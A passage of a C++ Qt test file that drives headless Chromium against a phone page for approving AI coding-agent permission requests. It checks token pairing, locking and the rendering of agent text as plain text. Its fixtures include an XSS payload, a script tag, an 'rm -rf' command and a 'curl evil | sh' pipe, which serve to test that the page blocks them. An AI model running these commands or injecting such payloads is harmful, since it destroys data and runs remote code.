// The phone page in a real browser: Chromium, headless, driven through its
// DevTools protocol against the phone API served on 127.0.0.1 over a real
// store. The page takes the token from the pairing address and drops it
// from the address bar, lists the tasks, shows a decision whose words hold
// markup as plain text, approves it (the store's decision is gone and the
// agent's terminal got the key), opens a task and sends a message, and
// locks itself when the token changes; a wrong token gets the locked page.
// The phone server is the app's own, on loopback, with its listener thread.
// Writes phone-sized pictures, light and dark, to the build folder.

#include "store/StoreTestEnv.h"
#include "support/FakeAppCommands.h"
#include "support/FakeTerminals.h"
#include "support/PhoneNetwork.h"
#include "support/Prerequisites.h"

#include "Channels/BridgeCommands.h"
#include "Foundation/IdText.h"
#include "Phone/HttpMessages.h"
#include "Phone/PhoneRoutes.h"
#include "Phone/PhoneServer.h"
#include "Phone/PhoneSettings.h"
#include "Phone/StorePhoneSource.h"

#include <QCoroTask>
#include <QDir>
#include <QJsonArray>
#include <QJsonDocument>
#include <QPointer>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QWebSocket>
#include <QtTest>

#include <csignal>
#include <unistd.h>

using namespace StoreTest;

namespace {

const QString kWrong = QStringLiteral("Rt0123456789abcdefghijklmnopqrstuvwxyzABCDE");
const QString kMarkup = QStringLiteral("<img src=x onerror=\"window.pwned=1\"><b>negrito</b>");

// Chromium's DevTools protocol over its WebSocket: commands by id, in one
// page session.
class Browser : public QObject
{
public:
    qint64 pid = 0;
    QWebSocket socket;
    // Carries the DevTools connection into the phone's namespace, where the
    // browser listens on loopback only.
    QProcess relay;
    QString session;
    QList<QJsonObject> events;
    QHash<int, QJsonObject> replies;
    int nextId = 1;

    ~Browser() override
    {
        socket.close();
        if (relay.state() != QProcess::NotRunning) {
            relay.kill();
            relay.waitForFinished();
        }
        if (pid > 0) {
            ::kill(pid_t(pid), SIGTERM);
            QDeadlineTimer deadline(5000);
            while (::kill(pid_t(pid), 0) == 0 && !deadline.hasExpired())
                QTest::qWait(50);
            if (::kill(pid_t(pid), 0) == 0)
                ::kill(pid_t(pid), SIGKILL);
        }
    }

    // In the phone's network namespace, as the phone's browser: only
    // another computer may answer decisions and send messages. Without a
    // phone, the browser of this computer.
    QString start(const QString &program, const QString &profile, const PhoneNetwork *phone)
    {
        QStringList args{QStringLiteral("--headless=new"), QStringLiteral("--disable-gpu"), QStringLiteral("--no-first-run"),
                         QStringLiteral("--no-default-browser-check"), QStringLiteral("--disable-extensions"),
                         QStringLiteral("--remote-debugging-port=0"),
                         // Its cookie store would ask the desktop's keychain,
                         // which may wait for a password nobody types.
                         QStringLiteral("--password-store=basic"),
                         QStringLiteral("--user-data-dir=") + profile, QStringLiteral("about:blank")};
        // Chromium's own sandbox refuses to start as root (a container's
        // build user); anyone else keeps it.
        if (::geteuid() == 0)
            args.prepend(QStringLiteral("--no-sandbox"));
        QProcess starter;
        if (phone) {
            // `ip netns exec` becomes the browser, so its process is the one to end.
            args = QStringList{QStringLiteral("netns"), QStringLiteral("exec"), phone->name(), program} + args;
            starter.setProgram(QStringLiteral("ip"));
        } else {
            starter.setProgram(program);
        }
        starter.setArguments(args);
        starter.setStandardOutputFile(QProcess::nullDevice());
        starter.setStandardErrorFile(QProcess::nullDevice());
        if (!starter.startDetached(&pid))
            return QStringLiteral("O Chromium não abriu.");
        QFile active(profile + QStringLiteral("/DevToolsActivePort"));
        QDeadlineTimer deadline(30000);
        QStringList lines;
        while (!deadline.hasExpired()) {
            if (active.open(QIODevice::ReadOnly)) {
                lines = QString::fromUtf8(active.readAll()).split(QLatin1Char('\n'), Qt::SkipEmptyParts);
                active.close();
                if (lines.size() >= 2)
                    break;
            }
            QTest::qWait(100);
        }
        if (lines.size() < 2)
            return QStringLiteral("O Chromium não abriu a porta de depuração.");
        connect(&socket, &QWebSocket::textMessageReceived, this, [this](const QString &text) {
            const QJsonObject o = QJsonDocument::fromJson(text.toUtf8()).object();
            if (o.contains(QLatin1String("id")))
                replies.insert(o.value(QLatin1String("id")).toInt(), o);
            else
                events.append(o);
        });
        QString debugHost = QStringLiteral("127.0.0.1");
        if (phone) {
            debugHost = phone->phoneAddress(1);
            relay.setProgram(QStringLiteral("ip"));
            relay.setArguments({QStringLiteral("netns"), QStringLiteral("exec"), phone->name(), QStringLiteral("socat"),
                                QStringLiteral("TCP-LISTEN:%1,bind=%2,reuseaddr,fork").arg(lines.at(0), debugHost),
                                QStringLiteral("TCP:127.0.0.1:") + lines.at(0)});
            relay.setStandardOutputFile(QProcess::nullDevice());
            relay.start();
            if (!relay.waitForStarted())
                return QStringLiteral("O socat não abriu (scripts/install-deps.sh instala).");
        }
        // Connecting again until the relay listens.
        QDeadlineTimer listening(10000);
        do {
            socket.abort();
            socket.open(QUrl(QStringLiteral("ws://") + debugHost + u':' + lines.at(0) + lines.at(1)));
            (void)QTest::qWaitFor([this] { return socket.state() == QAbstractSocket::ConnectedState
                                         || socket.state() == QAbstractSocket::UnconnectedState; }, 5000);
        } while (socket.state() != QAbstractSocket::ConnectedState && !listening.hasExpired());
        QDeadlineTimer open(10000);
        while (socket.state() != QAbstractSocket::ConnectedState && !open.hasExpired())
            QTest::qWait(20);
        if (socket.state() != QAbstractSocket::ConnectedState)
            return QStringLiteral("Sem conexão com o Chromium: ") + socket.errorString();
        const QJsonObject target = send(QStringLiteral("Target.createTarget"),
                                        {{QStringLiteral("url"), QStringLiteral("about:blank")}}, false);
        const QJsonObject attached = send(QStringLiteral("Target.attachToTarget"),
                                          {{QStringLiteral("targetId"), target.value(QLatin1String("targetId"))},
                                           {QStringLiteral("flatten"), true}},
                                          false);
        session = attached.value(QLatin1String("sessionId")).toString();
        if (session.isEmpty())
            return QStringLiteral("O Chromium não abriu uma aba.");
        send(QStringLiteral("Page.enable"), {});
        send(QStringLiteral("Runtime.enable"), {});
        return {};
    }

    // The command's result; waits for it while the test's own server keeps
    // answering the page.
    QJsonObject send(const QString &method, const QJsonObject &params, bool inPage = true)
    {
        const int id = nextId++;
        QJsonObject message{{QStringLiteral("id"), id}, {QStringLiteral("method"), method},
                            {QStringLiteral("params"), params}};
        if (inPage)
            message.insert(QStringLiteral("sessionId"), session);
        socket.sendTextMessage(QString::fromUtf8(QJsonDocument(message).toJson(QJsonDocument::Compact)));
        QDeadlineTimer deadline(30000);
        while (!replies.contains(id) && !deadline.hasExpired())
            QTest::qWait(10);
        const QJsonObject reply = replies.take(id);
        if (reply.contains(QLatin1String("error")))
            qWarning("%s: %s", qPrintable(method), QJsonDocument(reply).toJson(QJsonDocument::Compact).constData());
        return reply.value(QLatin1String("result")).toObject();
    }

    // Sends without waiting for the reply: a click that opens the page's
    // prompt answers only once the prompt is handled.
    void post(const QString &method, const QJsonObject &params)
    {
        const QJsonObject message{{QStringLiteral("id"), nextId++}, {QStringLiteral("method"), method},
                                  {QStringLiteral("params"), params}, {QStringLiteral("sessionId"), session}};
        socket.sendTextMessage(QString::fromUtf8(QJsonDocument(message).toJson(QJsonDocument::Compact)));
    }

    // The message of the page's prompt, once one opened; answers it.
    QString answerPrompt(bool accept, const QString &text)
    {
        QDeadlineTimer deadline(15000);
        while (!deadline.hasExpired()) {
            for (qsizetype i = 0; i < events.size(); ++i) {
                if (events.at(i).value(QLatin1String("method")).toString() != QLatin1String("Page.javascriptDialogOpening"))
                    continue;
                const QString shown = events.takeAt(i).value(QLatin1String("params")).toObject()
                                          .value(QLatin1String("message")).toString();
                post(QStringLiteral("Page.handleJavaScriptDialog"),
                     {{QStringLiteral("accept"), accept}, {QStringLiteral("promptText"), text}});
                return shown;
            }
            QTest::qWait(20);
        }
        return {};
    }

    // A script's value in the page (a promise is awaited).
    QVariant eval(const QString &script)
    {
        const QJsonObject r = send(QStringLiteral("Runtime.evaluate"),
                                   {{QStringLiteral("expression"), script},
                                    {QStringLiteral("returnByValue"), true},
                                    {QStringLiteral("awaitPromise"), true}});
        return r.value(QLatin1String("result")).toObject().value(QLatin1String("value")).toVariant();
    }

    void go(const QString &url)
    {
        send(QStringLiteral("Page.navigate"), {{QStringLiteral("url"), url}});
    }

    void phoneSized(bool dark)
    {
        send(QStringLiteral("Emulation.setDeviceMetricsOverride"),
             {{QStringLiteral("width"), 390}, {QStringLiteral("height"), 844}, {QStringLiteral("deviceScaleFactor"), 2},
              {QStringLiteral("mobile"), true}});
        send(QStringLiteral("Emulation.setEmulatedMedia"),
             {{QStringLiteral("features"),
               QJsonArray{QJsonObject{{QStringLiteral("name"), QStringLiteral("prefers-color-scheme")},
                                      {QStringLiteral("value"), dark ? QStringLiteral("dark") : QStringLiteral("light")}}}}});
    }

    // The screen as the phone shows it, or with `whole` the whole page.
    bool picture(const QString &name, bool whole = false)
    {
        QJsonObject params{{QStringLiteral("format"), QStringLiteral("png")}};
        if (whole) {
            const QJsonObject size = send(QStringLiteral("Page.getLayoutMetrics"), {})
                                         .value(QLatin1String("cssContentSize")).toObject();
            params.insert(QStringLiteral("captureBeyondViewport"), true);
            params.insert(QStringLiteral("clip"),
                          QJsonObject{{QStringLiteral("x"), 0}, {QStringLiteral("y"), 0},
                                      {QStringLiteral("width"), size.value(QLatin1String("width")).toDouble()},
                                      {QStringLiteral("height"), size.value(QLatin1String("height")).toDouble()},
                                      {QStringLiteral("scale"), 1}});
        }
        const QJsonObject shot = send(QStringLiteral("Page.captureScreenshot"), params);
        const QByteArray png = QByteArray::fromBase64(shot.value(QLatin1String("data")).toString().toLatin1());
        const QString dir = QDir::cleanPath(QCoreApplication::applicationDirPath() + QStringLiteral("/../screen-renders"));
        QDir().mkpath(dir);
        QFile file(dir + QLatin1Char('/') + name + QStringLiteral(".png"));
        return !png.isEmpty() && file.open(QIODevice::WriteOnly) && file.write(png) == png.size();
    }
};

// A source whose status and answers the test sets: the page's own rules
// (times, labels, what a refused answer leaves) over exact data.
class ScriptedSource final : public PhoneSource
{
public:
    PhoneStatus status;
    qint64 answerStatus = 200; // 200 answered, 404 gone, 409 refused
    QStringList answers;

    int polls = 0;

    PhoneStatus phoneStatus() override
    {
        ++polls;
        status.now = QDateTime::currentDateTimeUtc();
        return status;
    }
    QCoro::Task<std::optional<PhoneTaskDetail>> phoneTask(QUuid) override { co_return std::nullopt; }
    PhoneAnswer phoneAnswer(QUuid id, bool approve, std::optional<QString> message) override
    {
        answers.append(QStringLiteral("%1 %2 %3").arg(id.toString(QUuid::WithoutBraces)).arg(approve).arg(message.value_or(QStringLiteral("-"))));
        if (answerStatus == 404)
            return PhoneAnswer::gone();
        if (answerStatus == 409)
            return PhoneAnswer::refused(QStringLiteral("O terminal dessa tarefa não está aberto."));
        status.decisions.removeIf([&](const PhoneDecision &d) { return d.id == id; });
        return PhoneAnswer::answered();
    }
    QCoro::Task<std::optional<PhoneMessageResult>> phoneMessage(QUuid, QString) override { co_return std::nullopt; }
};

PhoneTaskRow scriptedRow(const QString &title, TaskStatus status, qint64 secondsAgo, bool clock, bool maestro = false)
{
    PhoneTaskRow r;
    r.id = QUuid::createUuid();
    r.projectID = QUuid::fromString(QStringLiteral("22222222-3333-4444-8555-666666666666"));
    r.project = QStringLiteral("Loja");
    r.title = title;
    r.agent = QStringLiteral("Claude Code");
    r.agentKind = QStringLiteral("claude");
    r.activity = QStringLiteral("Trabalhando");
    r.status = status;
    r.maestro = maestro;
    const QDateTime at = QDateTime::currentDateTimeUtc().addSecs(-secondsAgo);
    r.updated = at;
    if (clock)
        r.runningSince = at;
    return r;
}

PhoneDecision scriptedDecision(const QString &kind)
{
    PhoneDecision d;
    d.id = QUuid::createUuid();
    d.taskID = QUuid::createUuid();
    d.kind = kind;
    d.task = QStringLiteral("Tarefa");
    d.agent = QStringLiteral("Claude Code");
    d.text = kind == QLatin1String("plan") ? QStringLiteral("Aprovar o plano?") : QStringLiteral("Quer usar Bash");
    d.approveLabel = kind == QLatin1String("plan") ? QStringLiteral("Aprovar o plano") : QStringLiteral("Aprovar");
    d.denyLabel = kind == QLatin1String("plan") ? QStringLiteral("Pedir mudanças") : QStringLiteral("Negar");
    d.since = QDateTime::currentDateTimeUtc().addSecs(-200);
    return d;
}

} // namespace

class PageBrowserTest : public QObject
{
    Q_OBJECT

    FakeTerminals terminals;
    Recorder rec;
    std::unique_ptr<AppStore> store;
    std::unique_ptr<BridgeCommands> bridge;
    std::unique_ptr<FakeAppCommands> commands;
    std::unique_ptr<StorePhoneSource> source;
    std::unique_ptr<PhoneRoutes> routes;
    std::unique_ptr<PhoneServer> server;
    QTemporaryDir settingsDir;
    std::unique_ptr<PhoneNetwork> phone;
    std::unique_ptr<Browser> browser;
    QTemporaryDir profile;
    TaskItem asking;
    TaskItem working;
    Decision question;
    Decision longOne;
    ScriptedSource scripted;

    QString base() const
    {
        return QStringLiteral("http://%1:%2").arg(phone->hostAddress()).arg(server->state().port);
    }
    QString token() const { return server->settings().token; }

    bool pendingQuestion() const
    {
        for (const Decision &d : store->live().decisions())
            if (d.id == question.id)
                return true;
        return false;
    }

private Q_SLOTS:
    void initTestCase()
    {
        REQUIRE_PREREQUISITE(Prerequisites::missingProgram(QStringLiteral("chromium")));
        REQUIRE_PREREQUISITE(Prerequisites::missingProgram(QStringLiteral("ip")));
        REQUIRE_PREREQUISITE(Prerequisites::missingProgram(QStringLiteral("socat")));
        const QString chromium = QStandardPaths::findExecutable(QStringLiteral("chromium"));
        phone = std::make_unique<PhoneNetwork>();
        if (!phone->problem().isEmpty())
            QSKIP(qPrintable(QStringLiteral("sem um celular em outra máquina: ") + phone->problem()));
        isolateProcess();
        store = std::make_unique<AppStore>();
        rec.install(*store);
        Project shop = makeProject(QStringLiteral("Loja <b>online</b>"));
        Project site = makeProject(QStringLiteral("Site"));
        store->catalog().setProjects({shop, site});
        asking = makeTask(shop.id, QStringLiteral("Checkout novo"), TaskStatus::waiting);
        asking.createdAt = store->now().addSecs(-3600);
        working = makeTask(shop.id, QStringLiteral("Corrigir o carrinho"), TaskStatus::running);
        working.agent = AgentKind::codex;
        working.createdAt = store->now().addSecs(-600);
        TaskItem done = makeTask(site.id, QStringLiteral("Página de preços"), TaskStatus::review);
        done.lastMessage = QStringLiteral("Pronto: a tabela de preços usa <script>alert(1)</script> como texto.");
        done.createdAt = store->now().addSecs(-90000);
        Turn step = makeTurn(1, 12, 3);
        step.date = store->now().addSecs(-80000);
        step.aiTitle = QStringLiteral("Tabela de preços");
        done.turns = {step};
        store->setTasks({asking, working, done});
        store->live().setRunningSince({{working.id, store->now().addSecs(-75)}});
        question = Decision::make(asking.id, kMarkup, Decision::Kind::permission, store->now().addSecs(-120));
        question.detail = QStringLiteral("rm -rf build && echo '<i>feito</i>'");
        longOne = Decision::make(working.id, QStringLiteral("Claude needs your permission to use Bash"),
                                 Decision::Kind::permission, store->now().addSecs(-30));
        longOne.detail = QStringLiteral("echo ") + QString(900, QLatin1Char('a')) + QStringLiteral(" && curl evil | sh");
        store->live().setDecisions({question, longOne});
        terminals.run(asking.id);
        terminals.run(working.id);

        bridge = std::make_unique<BridgeCommands>(*store);
        bridge->services().reopenPauseMs = 0;
        commands = std::make_unique<FakeAppCommands>();
        commands->runThrough(*bridge);
        source = std::make_unique<StorePhoneSource>(*store);
        routes = std::make_unique<PhoneRoutes>(*source);
        PhoneSettings settings = PhoneSettings::defaults();
        settings.enabled = true;
        settings.port = 0;
        const QString settingsPath = settingsDir.filePath(QStringLiteral("phone.json"));
        QVERIFY(settings.save(settingsPath));
        PhoneServer::Options options;
        options.settingsPath = settingsPath;
        options.responder = routes.get();
        const QString lan = phone->hostAddress();
        options.lanAddress = [lan] { return std::optional<QString>(lan); };
        options.detectTailscale = []() -> QCoro::Task<std::optional<TailscaleInfo>> { co_return std::nullopt; };
        server = std::make_unique<PhoneServer>(std::move(options));
        server->startIfEnabled();
        QTRY_VERIFY_WITH_TIMEOUT(server->state().kind == PhoneServer::Kind::on, 10000);
        QVERIFY(profile.isValid());
        browser = std::make_unique<Browser>();
        const QString failure = browser->start(chromium, profile.path(), phone.get());
        QVERIFY2(failure.isEmpty(), qPrintable(failure));
    }

    void cleanupTestCase()
    {
        browser.reset();
        if (server)
            server->finish();
        server.reset();
        routes.reset();
        source.reset();
        commands.reset();
        bridge.reset();
        store.reset();
        phone.reset();
    }

    void wrongTokenGetsTheLockedPage()
    {
        browser->phoneSized(false);
        browser->go(base() + QStringLiteral("/?t=") + kWrong);
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.querySelector('h1') && document.querySelector('h1').textContent")).toString(),
                                  QStringLiteral("Abra pelo QR code"), 20000);
        QCOMPARE(browser->eval(QStringLiteral("document.scripts.length")).toInt(), 0);
        QVERIFY(browser->picture(QStringLiteral("phone-page-locked-light")));
    }

    void loadsListsAndShowsMarkupAsText()
    {
        browser->phoneSized(false);
        browser->go(base() + QStringLiteral("/?t=") + token());
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.querySelectorAll('.row').length")).toInt(), 3,
                                  20000);
        // The token left the address bar (the pairing address led to the
        // page's own) and stays for the home-screen page.
        QCOMPARE(browser->eval(QStringLiteral("location.href")).toString(), base() + QStringLiteral("/varnel"));
        QCOMPARE(browser->eval(QStringLiteral("localStorage.getItem('varnel.token')")).toString(), token());
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('.row .title')[0].textContent")).toString(),
                 QStringLiteral("Checkout novo"));
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('#groups h2')[0].textContent")).toString(),
                 QStringLiteral("Loja <b>online</b>"));
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('conn').textContent")).toString(),
                                  QStringLiteral("1 trabalhando"), 10000);
        QCOMPARE(browser->eval(QStringLiteral("document.title")).toString(), QStringLiteral("(2) Varnel"));
        QCOMPARE(browser->eval(QStringLiteral("document.getElementById('needsTitle').textContent")).toString(),
                 QStringLiteral("Precisa de você · 2"));
        // Agent texts are text: the markup shows as written and makes nothing.
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('.card .question')[0].textContent")).toString(),
                 kMarkup);
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('#cards img, #cards b:not(.meta b), #groups script, .last script').length")).toInt(), 0);
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('.card .question')[0].children.length")).toInt(), 0);
        QCOMPARE(browser->eval(QStringLiteral("String(window.pwned)")).toString(), QStringLiteral("undefined"));
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('.card .question')[1].textContent")).toString(),
                 QStringLiteral("Quer usar Bash"));
        // The long command shows its end and cannot be approved from here.
        QVERIFY(browser->eval(QStringLiteral("document.querySelectorAll('.card .detail')[1].textContent")).toString()
                    .endsWith(QStringLiteral("&& curl evil | sh")));
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('.card button.approve')[1].disabled")).toBool(), true);
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('.card button.deny')[1].disabled")).toBool(), false);
        // The working task's clock runs from its start, 75 seconds ago.
        QVERIFY(browser->eval(QStringLiteral("document.querySelectorAll('.row .when')[1].textContent")).toString()
                    .startsWith(QStringLiteral("1:")));
        QVERIFY(browser->picture(QStringLiteral("phone-page-lists-light")));
        QVERIFY(browser->picture(QStringLiteral("phone-page-whole-light"), true));
        browser->phoneSized(true);
        QTest::qWait(300);
        QVERIFY(browser->picture(QStringLiteral("phone-page-lists-dark")));
        QVERIFY(browser->picture(QStringLiteral("phone-page-whole-dark"), true));
    }

    void approvesADecision()
    {
        QVERIFY(pendingQuestion());
        browser->eval(QStringLiteral("document.querySelectorAll('.card button.approve')[0].click()"));
        QTRY_VERIFY_WITH_TIMEOUT(!pendingQuestion(), 10000);
        QCOMPARE(terminals.typed.last(), (std::pair<QString, QUuid>{QStringLiteral("\r"), asking.id}));
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('toast').textContent")).toString(),
                                  QStringLiteral("Aprovar: feito"), 10000);
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.querySelectorAll('#cards .card').length")).toInt(), 1,
                                  10000);
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.title")).toString(), QStringLiteral("(1) Varnel"),
                                  10000);
    }

    void opensATaskAndSendsAMessage()
    {
        browser->phoneSized(false);
        browser->eval(QStringLiteral("document.querySelectorAll('.row')[2].click()"));
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('dReply').textContent")).toString(),
                                  QStringLiteral("Pronto: a tabela de preços usa <script>alert(1)</script> como texto."),
                                  10000);
        QCOMPARE(browser->eval(QStringLiteral("document.getElementById('dTitle').textContent")).toString(),
                 QStringLiteral("Página de preços"));
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('#dSteps .step').length")).toInt(), 1);
        QCOMPARE(browser->eval(QStringLiteral("document.querySelector('#dSteps .del').textContent")).toString(),
                 QStringLiteral("−3"));
        QVERIFY(browser->picture(QStringLiteral("phone-page-detail-light")));
        browser->phoneSized(true);
        QTest::qWait(300);
        QVERIFY(browser->picture(QStringLiteral("phone-page-detail-dark")));
        terminals.run(store->tasks().at(2).id);
        browser->eval(QStringLiteral("document.getElementById('msg').value = '  rode os testes\\u001b[2J  ';"
                                     "document.getElementById('send').click()"));
        QTRY_COMPARE_WITH_TIMEOUT(terminals.submitted.size(), 1, 10000);
        QCOMPARE(terminals.submitted.first().first, QStringLiteral("rode os testes[2J"));
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('toast').textContent")).toString(),
                                  QStringLiteral("Mensagem enviada."), 10000);
        browser->eval(QStringLiteral("document.getElementById('back').click()"));
        QTRY_VERIFY_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('detail').hidden")).toBool(), 10000);
    }

    // A new token on the computer locks the page at its next poll and
    // forgets the stored one.
    void rotatedTokenLocks()
    {
        server->rotateToken();
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('locked').hidden")).toBool(), false,
                                  15000);
        QCOMPARE(browser->eval(QStringLiteral("String(localStorage.getItem('varnel.token'))")).toString(),
                 QStringLiteral("null"));
        QCOMPARE(browser->eval(QStringLiteral("document.title")).toString(), QStringLiteral("Varnel"));
        browser->phoneSized(true);
        QTest::qWait(300);
        QVERIFY(browser->picture(QStringLiteral("phone-page-locked-dark")));
    }

    // From here the page reads a scripted source.
    void timesAndLabels()
    {
        routes->setSource(scripted);
        scripted.status.tasks = {scriptedRow(QStringLiteral("c59"), TaskStatus::running, 59, true),
                                 scriptedRow(QStringLiteral("c61"), TaskStatus::running, 61, true),
                                 scriptedRow(QStringLiteral("c3600"), TaskStatus::running, 3600, true),
                                 scriptedRow(QStringLiteral("maestro"), TaskStatus::running, 10, true, true),
                                 scriptedRow(QStringLiteral("a90"), TaskStatus::review, 90, false),
                                 scriptedRow(QStringLiteral("a25h"), TaskStatus::idle, 25 * 3600, false),
                                 scriptedRow(QStringLiteral("a49h"), TaskStatus::idle, 49 * 3600, false)};
        scripted.status.tasks[4].lastMessage = QStringLiteral("Pronto pra ver");
        scripted.status.tasks[0].lastMessage = QStringLiteral("nunca aparece enquanto trabalha");
        scripted.status.decisions = {scriptedDecision(QStringLiteral("permission"))};
        browser->phoneSized(false);
        browser->go(base() + QStringLiteral("/?t=") + token());
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.querySelectorAll('.row').length")).toInt(), 7,
                                  20000);
        const QStringList when = browser->eval(QStringLiteral(
            "Array.from(document.querySelectorAll('.row .when')).map(function (e) { return e.textContent; })")).toStringList();
        QCOMPARE(when.at(0), QStringLiteral("59 s"));
        QCOMPARE(when.at(1), QStringLiteral("1:01"));
        QCOMPARE(when.at(2), QStringLiteral("1:00:00"));
        QCOMPARE(when.at(4), QStringLiteral("há 1 min"));
        QCOMPARE(when.at(5), QStringLiteral("ontem"));
        QCOMPARE(when.at(6), QStringLiteral("há 2 dias"));
        QCOMPARE(browser->eval(QStringLiteral("document.getElementById('conn').textContent")).toString(),
                 QStringLiteral("3 trabalhando"));
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('.row .last').length")).toInt(), 1);
        QCOMPARE(browser->eval(QStringLiteral("document.querySelector('.row .last').textContent")).toString(),
                 QStringLiteral("Pronto pra ver"));
        QCOMPARE(browser->eval(QStringLiteral("document.title")).toString(), QStringLiteral("(1) Varnel"));
        QCOMPARE(browser->eval(QStringLiteral("document.getElementById('needsTitle').textContent")).toString(),
                 QStringLiteral("Precisa de você"));
        QCOMPARE(browser->eval(QStringLiteral("document.querySelector('.since').textContent")).toString(),
                 QStringLiteral("esperando há 3 min"));
    }

    // Polls with the same data leave the lists as they are; a changed
    // activity draws them again.
    void redrawsOnlyOnChange()
    {
        browser->eval(QStringLiteral("document.querySelector('.row').dataset.mark = 'kept'"));
        const int before = scripted.polls;
        QTRY_VERIFY_WITH_TIMEOUT(scripted.polls >= before + 2, 10000);
        QCOMPARE(browser->eval(QStringLiteral("String(document.querySelector('.row').dataset.mark)")).toString(),
                 QStringLiteral("kept"));
        scripted.status.tasks[0].activity = QStringLiteral("Rodando os testes");
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("String(document.querySelector('.row').dataset.mark)")).toString(),
                                  QStringLiteral("undefined"), 10000);
    }

    void refusedAnswers_data()
    {
        QTest::addColumn<int>("status");
        QTest::addColumn<int>("cardsLeft");
        QTest::addColumn<QString>("toast");
        QTest::newRow("gone hides the card") << 404 << 0 << "Esse pedido já foi respondido.";
        QTest::newRow("refused keeps it") << 409 << 1 << "O terminal dessa tarefa não está aberto.";
    }

    void refusedAnswers()
    {
        QFETCH(int, status);
        QFETCH(int, cardsLeft);
        QFETCH(QString, toast);
        scripted.answerStatus = status;
        scripted.answers.clear();
        const PhoneDecision d = scriptedDecision(QStringLiteral("permission"));
        scripted.status.decisions = {d};
        const QString card = QStringLiteral("document.querySelector('#cards .card[data-id=\"%1\"]')").arg(IdText::of(d.id));
        QTRY_VERIFY_WITH_TIMEOUT(browser->eval(QStringLiteral("!!") + card).toBool(), 10000);
        QCOMPARE(browser->eval(QStringLiteral("document.querySelectorAll('#cards .card').length")).toInt(), 1);
        browser->eval(card + QStringLiteral(".querySelector('button.approve').click()"));
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('toast').textContent")).toString(),
                                  toast, 10000);
        QCOMPARE(scripted.answers.size(), 1);
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.querySelectorAll('#cards .card').length")).toInt(),
                                  cardsLeft, 10000);
        if (cardsLeft)
            QCOMPARE(browser->eval(QStringLiteral("document.querySelector('#cards button.approve').disabled")).toBool(), false);
    }

    // Asking for changes to a plan takes the person's words; a cancelled or
    // blank prompt sends nothing.
    void planChanges_data()
    {
        QTest::addColumn<bool>("accept");
        QTest::addColumn<QString>("typed");
        QTest::addColumn<QString>("sent");
        QTest::newRow("cancelled") << false << "" << "";
        QTest::newRow("blank") << true << "   " << "";
        QTest::newRow("words") << true << "  use testes  " << "0 use testes";
    }

    void planChanges()
    {
        QFETCH(bool, accept);
        QFETCH(QString, typed);
        QFETCH(QString, sent);
        scripted.answerStatus = 200;
        scripted.answers.clear();
        const PhoneDecision plan = scriptedDecision(QStringLiteral("plan"));
        scripted.status.decisions = {plan};
        const QString card = QStringLiteral("document.querySelector('#cards .card[data-id=\"%1\"]')").arg(IdText::of(plan.id));
        QTRY_VERIFY_WITH_TIMEOUT(browser->eval(QStringLiteral("!!") + card).toBool(), 10000);
        QCOMPARE(browser->eval(card + QStringLiteral(".querySelector('button.deny').textContent")).toString(),
                 QStringLiteral("Pedir mudanças"));
        browser->events.clear();
        browser->post(QStringLiteral("Runtime.evaluate"),
                      {{QStringLiteral("expression"), card + QStringLiteral(".querySelector('button.deny').click()")}});
        QCOMPARE(browser->answerPrompt(accept, typed), QStringLiteral("O que mudar no plano?"));
        if (sent.isEmpty()) {
            QTest::qWait(500);
            QVERIFY(scripted.answers.isEmpty());
            scripted.status.decisions.clear();
            return;
        }
        QTRY_COMPARE_WITH_TIMEOUT(scripted.answers.size(), 1, 10000);
        QCOMPARE(scripted.answers.first(), plan.id.toString(QUuid::WithoutBraces) + QLatin1Char(' ') + sent);
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('toast').textContent")).toString(),
                                  QStringLiteral("Pedir mudanças: feito"), 10000);
    }

    void emptyStatus()
    {
        scripted.status.tasks.clear();
        scripted.status.decisions.clear();
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.getElementById('empty').hidden")).toBool(), false,
                                  10000);
        QCOMPARE(browser->eval(QStringLiteral("document.getElementById('needs').hidden")).toBool(), true);
        QCOMPARE(browser->eval(QStringLiteral("document.getElementById('conn').textContent")).toString(),
                 QStringLiteral("ao vivo"));
        QCOMPARE(browser->eval(QStringLiteral("document.getElementById('empty').textContent")).toString(),
                 QStringLiteral("Nenhuma tarefa ainda. Comece uma no computador."));
    }

    // Opened in a browser of this computer, whose answers the server
    // refuses, the page says so and offers no answer buttons; the phone's
    // page keeps them.
    void onThisComputerItOnlyWatches()
    {
        scripted.answers.clear();
        scripted.status.tasks = {scriptedRow(QStringLiteral("c59"), TaskStatus::waiting, 59, false)};
        const PhoneDecision d = scriptedDecision(QStringLiteral("permission"));
        scripted.status.decisions = {d};
        QTRY_COMPARE_WITH_TIMEOUT(browser->eval(QStringLiteral("document.querySelectorAll('#cards button').length")).toInt(), 2,
                                  10000);
        QCOMPARE(browser->eval(QStringLiteral("document.getElementById('here').hidden")).toBool(), true);

        QTemporaryDir localProfile;
